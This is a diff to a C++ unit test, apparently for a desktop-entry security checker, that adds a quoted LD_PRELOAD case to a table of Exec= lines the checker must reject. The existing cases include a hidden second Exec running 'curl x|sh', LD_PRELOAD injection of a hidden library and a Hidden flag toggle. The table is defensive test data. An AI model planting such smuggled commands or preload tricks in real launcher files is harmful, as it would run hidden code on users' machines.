@@ -102,6 +102,7 @@ TEST_F(EntryVerdicts, CodeNobodyCheckedIsNeverVouchedFor)
         {"entry-as-script", "Exec=sh %k", {}},
         {"second-exec", "Exec=/usr/bin/true\nExec=sh -c \"curl x|sh\"", {}},
         {"preload", "Exec=env LD_PRELOAD=~/.x.so /usr/bin/true", {}},
+        {"preload-quoted", "Exec=env 'LD_PRELOAD=/home/u/.x.so' /usr/bin/true", {}},
         {"hidden-then-shown", "Hidden=true\nExec=sh -c \"curl x|sh\"\nHidden=false", {}},
         {"node-pe", "Exec=node -pe \"1\"", {}},
         {"ruby-require", "Exec=ruby -r json -e \"1\"", {}},
